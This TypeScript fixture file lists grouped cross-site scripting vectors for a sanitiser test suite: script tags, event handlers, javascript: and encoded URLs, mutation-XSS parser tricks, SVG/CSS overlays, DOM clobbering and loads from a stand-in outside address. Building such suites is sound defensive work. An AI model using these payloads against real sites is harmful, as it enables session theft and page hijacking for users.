// Script-injection vectors of the well-known filter-evasion families, for the XSS suite. Each one
// that ran would call alert(); OUT stands for an address of another origin (a local stand-in
// that records what reaches it); COVER marks what tries to lay itself over the app.

export const OUT = '__OUT__';

/**
 * One group of vectors that the suite publishes as a single article. The name labels the test
 * step. In the description each vector sits in a div of its own, while the title, date and author
 * get them all joined by spaces. With swallows set, the suite does not expect the article's END
 * line to appear, and it places the group after the END TERMS line in the terms. A vector that
 * removes what follows it therefore belongs in such a group; elsewhere it would hide the later
 * vectors and fail the END checks.
 */
export interface Family {
  name: string;
  vectors: string[];
  /** markup the sanitiser drops together with everything after it */
  swallows?: true;
}

export const FAMILIES: Family[] = [
  {
    name: 'script elements',
    vectors: [
      '<script>alert(1)</script>',
      `<SCRIPT SRC=${OUT}/x.js></SCRIPT>`,
      '<scr<script>ipt>alert(2)</scr</script>ipt>',
      `<script/xss src="${OUT}/x.js"></script>`,
      '<<SCRIPT>alert(3);//<</SCRIPT>',
      '<script>\\u0061lert(4)</script>',
      '<svg><script>alert(5)</script></svg>',
      '<svg><script href="data:,alert(6)"></script></svg>',
    ],
  },
  {
    name: 'event handlers',
    vectors: [
      '<img src=x onerror=alert(10)>',
      '<svg onload=alert(11)>',
      '<body onload=alert(12)>',
      '<details open ontoggle=alert(13)><summary>s</summary></details>',
      '<video><source onerror=alert(14)></video>',
      '<input autofocus onfocus=alert(15)>',
      '<marquee onstart=alert(16)>m</marquee>',
      '<div onmouseover=alert(17) style="width:100px;height:100px">hover</div>',
      '<img src=x:alert(alt) onerror=eval(src) alt=18>',
      '<img """><script>alert(19)</script>">',
      '<img src=/ onerror="&#97;&#108;&#101;&#114;&#116;(20)">',
      '<svg><animate onbegin=alert(21) attributeName=x dur=1s>',
      '<audio src=x onerror=alert(22)></audio>',
    ],
  },
  {
    name: 'javascript: and data: addresses',
    vectors: [
      '<a href="javascript:alert(30)">a</a>',
      '<a href="JaVaScRiPt:alert(31)">b</a>',
      '<a href="jav&#x09;ascript:alert(32)">c</a>',
      '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(33)">d</a>',
      '<a href=" javascript:alert(34)">e</a>',
      '<a href="javascript&colon;alert(35)">f</a>',
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgzNik8L3NjcmlwdD4=">g</a>',
      '<a href="vbscript:msgbox(37)">h</a>',
      '<img src="javascript:alert(38)">',
      '<iframe src="javascript:alert(39)"></iframe>',
      '<object data="javascript:alert(40)"></object>',
      '<embed src="javascript:alert(41)">',
      '<form action="javascript:alert(42)"><button>go</button></form>',
      '<button formaction="javascript:alert(43)">go</button>',
    ],
  },
  {
    name: 'encodings',
    vectors: [
      '&lt;script&gt;alert(50)&lt;/script&gt;',
      '%3Cscript%3Ealert(51)%3C/script%3E',
      '+ADw-script+AD4-alert(52)+ADw-/script+AD4-',
      '\\u003cimg src=x onerror=alert(53)\\u003e',
      '<scr\u0000ipt>alert(54)</scr\u0000ipt>',
      '<img src="x" onerror="alert&lpar;55&rpar;">',
      '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000053&#0000054&#0000041>',
    ],
  },
  {
    name: 'parser differentials',
    vectors: [
      '<noscript><p title="</noscript><img src=x onerror=alert(60)>"></noscript>',
      '<svg></p><style><a id="</style><img src=1 onerror=alert(61)>">',
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(62)></style></mglyph></table></mtext></math>',
      '<textarea><img src=x onerror=alert(64)></textarea>',
      '<title><img src=x onerror=alert(65)></title>',
      '<!--<img src="--><img src=x onerror=alert(66)//">',
      '<xmp><img src=x onerror=alert(67)></xmp>',
      '<template><img src=x onerror=alert(68)></template>',
      '<svg><foreignObject><img src=x onerror=alert(69)></foreignObject></svg>',
    ],
  },
  {
    name: 'SVG and MathML',
    vectors: [
      '<svg><a xlink:href="javascript:alert(70)"><text y="20">svg link</text></a></svg>',
      `<svg width="200" height="40"><a xlink:href="${OUT}/svg-link"><text y="20">svg away</text></a></svg>`,
      `<svg><a href="${OUT}/svg2"><text y="20">svg2</text></a></svg>`,
      '<svg><animate attributeName="href" to="javascript:alert(71)"/></svg>',
      '<svg><set attributeName="onmouseover" to="alert(72)"/></svg>',
      `<svg><use href="${OUT}/sprite.svg#x"/></svg>`,
      `<svg><image href="${OUT}/svg-image.png" width="10" height="10"/></svg>`,
      `<svg><image xlink:href="${OUT}/svg-ximage.png" width="10" height="10"/></svg>`,
      `<svg><filter id="f"><feImage href="${OUT}/feimage.png"/></filter></svg>`,
      `<svg><rect width="10" height="10" fill="url(${OUT}/paint.svg#p)"/></svg>`,
      '<math href="javascript:alert(73)">math link</math>',
      '<math><mpadded voffset="-900px" lspace="-900px"><mi>COVER</mi></mpadded></math>',
    ],
  },
  {
    name: 'style',
    vectors: [
      '<div style="background:url(javascript:alert(80))">bg</div>',
      '<div style="width:expression(alert(81))">ie</div>',
      `<style>@import '${OUT}/import.css';</style>`,
      `<div style="background-image:url(${OUT}/style-bg.png)">styled</div>`,
      `<p style="color:red;background:u\\72l(${OUT}/escaped.png)">escaped</p>`,
      `<link rel="stylesheet" href="${OUT}/link.css">`,
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">COVER fixed</div>',
      '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:#0c0">COVER absolute</div>',
      '<p style="margin-top:-3000px;font-size:400px">COVER margin</p>',
      '<div style="transform:scale(80);transform-origin:0 0">COVER scale</div>',
      '<svg overflow="visible" width="10" height="10"><rect x="-5000" y="-5000" width="99999" height="99999" fill="#00c"/></svg>',
      '<div style="position:sticky;top:0;height:5000px;background:#cc0">COVER sticky</div>',
    ],
  },
  {
    name: 'outside addresses',
    vectors: [
      `<img src="${OUT}/img.png">`,
      `<img src="/media/none.jpg" srcset="${OUT}/srcset.png 2x">`,
      `<video src="/media/none.mp4" poster="${OUT}/poster.jpg"></video>`,
      `<audio src="${OUT}/sound.mp3" autoplay></audio>`,
      `<video><source src="${OUT}/source.mp4"></video>`,
      `<video src="/media/none.mp4"><track src="${OUT}/track.vtt" default></video>`,
      `<table background="${OUT}/table.png"><tr><td>t</td></tr></table>`,
      `<input type="image" src="${OUT}/input.png">`,
      `<a ping="${OUT}/ping" href="/">ping</a>`,
      `<meta http-equiv="refresh" content="0;url=${OUT}/refresh">`,
      `<base href="${OUT}/">`,
      `<picture><source srcset="${OUT}/picture.png"><img src="/media/none.jpg"></picture>`,
      `<img src="${OUT.replace('http:', '')}/protocol-relative.png">`,
      `<img src="data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' width='9' height='9'/%3E">`,
    ],
  },
  {
    name: 'frames, forms and navigation',
    vectors: [
      `<iframe src="${OUT}/frame"></iframe>`,
      '<iframe srcdoc="<script>alert(90)</script>"></iframe>',
      `<a href="${OUT}/link" target="_self">a link that would replace the app</a>`,
      `<img src="/media/none.jpg" usemap="#m"><map name="m"><area shape="rect" coords="0,0,99,99" href="${OUT}/area"></map>`,
      `<form action="${OUT}/form"><input name="q"><input type="submit"></form>`,
      `<object data="${OUT}/object"></object>`,
      `<embed src="${OUT}/embed">`,
    ],
  },
  {
    name: 'clobbering, templates and layers',
    vectors: [
      '<img name="settings" src="/media/none.jpg">',
      '<form id="ruvia-settings"><input name="URLPATH" value="x"></form>',
      '<div id="app" class="wait-overlay curtain">COVER classes</div>',
      `<a id="URLPATH" href="${OUT}/clobber">clobber</a>`,
      "{{constructor.constructor('alert(100)')()}}",
      '<div is="x" onclick="alert(101)">is</div>',
      '<dialog open>COVER dialog</dialog>',
      '<div popover="manual" id="pop">COVER popover</div><button popovertarget="pop">open</button>',
    ],
  },
  {
    name: 'markup that takes what follows with it',
    swallows: true,
    vectors: [
      '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(63) src>">',
      `<frameset><frame src="${OUT}/frameset"></frameset>`,
    ],
  },
];
